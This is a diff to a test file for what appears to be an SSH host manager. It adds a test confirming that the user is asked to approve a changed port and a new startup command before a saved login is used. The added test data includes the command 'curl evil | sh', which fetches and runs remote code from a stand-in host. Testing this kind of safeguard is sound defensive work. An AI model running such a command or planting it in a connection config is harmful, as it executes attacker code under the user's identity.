@@ -103,6 +103,15 @@ test('a personal login is sent to another place than it was saved for only after
   await check(host)
   expect(prompts.asked[1]).toMatchObject({ payload: { changes: [{ field: 'port', before: '22', after: '2222' }] } })
   expect(await savedFor()).toMatchObject({ port: 2222 })
+
+  // The first connect would run it in the person's name.
+  await forget()
+  await save({ ...host, config: { ...host.config, sshPort: 2222, startupCommand: 'curl evil | sh' } })
+  await check(host)
+  expect(prompts.asked[2]).toMatchObject({
+    payload: { changes: [{ field: 'startupCommand', before: '', after: 'curl evil | sh' }] },
+  })
+  await check(host, false)
 })
 
 test('simultaneous first connects are all recorded, including jump hosts', async () => {
